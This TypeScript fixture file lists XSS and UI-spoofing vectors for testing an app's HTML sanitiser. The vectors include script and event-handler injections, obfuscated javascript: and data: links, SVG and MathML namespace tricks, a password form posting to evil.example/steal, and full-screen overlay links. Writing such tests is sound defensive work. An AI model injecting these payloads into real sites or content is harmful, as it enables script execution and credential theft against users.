// The hostile markup the sanitiser's tests (and one browser journey) put through it, in one table.
// Back-end markup reaches the app in product descriptions, footers, after-sales texts, articles and
// toasts; editors' tools, copied pages or a compromised back end could put any of this in.

/** Markup that tries to run something or to leave the app: nothing of it may run. */
export const RUNNING_VECTORS: Array<[name: string, markup: string]> = [
  ['script tag', '<p>a</p><script>window.__ran = 1</script>'],
  ['script with odd case', '<ScRiPt>window.__ran = 1</sCrIpT>'],
  ['onerror picture', '<img src="x" onerror="window.__ran = 1">'],
  ['onclick link', '<a href="#/tabs/index" onclick="window.__ran = 1">x</a>'],
  ['event handler on svg', '<svg onload="window.__ran = 1"><circle r="2"></circle></svg>'],
  ['javascript link', '<a href="javascript:window.__ran = 1">x</a>'],
  ['javascript link in capitals', '<a href="JaVaScRiPt:window.__ran = 1">x</a>'],
  ['javascript link with spaces', '<a href="  javascript:window.__ran = 1">x</a>'],
  ['javascript link with a tab inside', '<a href="java\tscript:window.__ran = 1">x</a>'],
  ['javascript link with entities', '<a href="&#106;avascript&#58;window.__ran = 1">x</a>'],
  ['javascript link with newline entity', '<a href="java&#x0A;script:window.__ran = 1">x</a>'],
  ['vbscript link', '<a href="VBScript:msgbox(1)">x</a>'],
  ['data link', '<a href="data:text/html;base64,PHNjcmlwdD4xPC9zY3JpcHQ+">x</a>'],
  ['data link in capitals', '<a href="DATA:text/html,<script>1</script>">x</a>'],
  ['svg picture as data', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['file link', '<a href="file:///etc/passwd">x</a>'],
  ['svg link', '<svg><a xlink:href="javascript:window.__ran = 1"><text>x</text></a></svg>'],
  ['svg script', '<svg><script>window.__ran = 1</script></svg>'],
  ['svg animate to script', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/></a></svg>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['form action', '<form action="javascript:alert(1)"><button>go</button></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">go</button>'],
  ['base tag', '<base href="javascript:/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['object', '<object data="javascript:alert(1)"></object>'],
  ['lazy picture with script address', '<img data-src="javascript:alert(1)">'],
]

/**
 * Markup that runs nothing yet could mislead a member: a page-wide style sheet, fields asking for a
 * password, a link laid over the app's own controls. The sanitiser drops the element or the style.
 */
export const MISLEADING_VECTORS: Array<[name: string, markup: string]> = [
  ['style sheet blanking the app', '<p>x</p><style>body{display:none!important}</style>'],
  ['style sheet inside svg', '<svg><style>*{visibility:hidden}</style><circle r="2"></circle></svg>'],
  [
    'form with a password field posting outside',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>确认</button></form>',
  ],
  ['lone password field', '<p>请输入密码</p><input type="password" name="pw">'],
  ['text area', '<p>留言</p><textarea>a</textarea>'],
  ['choice', '<p>选择</p><select><option>1</option></select>'],
  ['submitting button', '<button type="submit">领取</button>'],
  ['button without a type', '<button>领取</button>'],
  ['button with a form address', '<button formaction="https://evil.example/x">go</button>'],
  ['template holding a picture', '<template><img src="x" onerror="alert(1)"></template>'],
  ['open dialog', '<dialog open>恭喜中奖</dialog>'],
  ['popover', '<div popover>恭喜中奖</div><button popovertarget="p" type="button">x</button>'],
  [
    'link fixed over the whole screen',
    '<a href="https://example.test/x" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">x</a>',
  ],
  ['fixed with !important', '<a href="https://example.test/x" style="position: fixed !important">x</a>'],
  ['absolute in capitals', '<div style="POSITION:ABSOLUTE;top:0">x</div>'],
  ['sticky', '<div style="position:sticky;top:0">x</div>'],
  ['z-index alone', '<div style="z-index:10;color:red">x</div>'],
  ['negative top margin', '<p style="margin-top:-500px">x</p>'],
  ['negative margin in the shorthand', '<p style="margin:0 0 0 -200px">x</p>'],
  ['negative margin by calculation', '<p style="margin-left:calc(0px - 200px)">x</p>'],
  ['link to a relative address', '<a href="/mobile/api/user/logout">x</a>'],
  ['link without a scheme to another host', '<a href="//evil.example/x">x</a>'],
  ['link to a hash address outside the tabs', '<a href="#/elsewhere">x</a>'],
  ['mail link', '<a href="mailto:a@example.test">x</a>'],
]
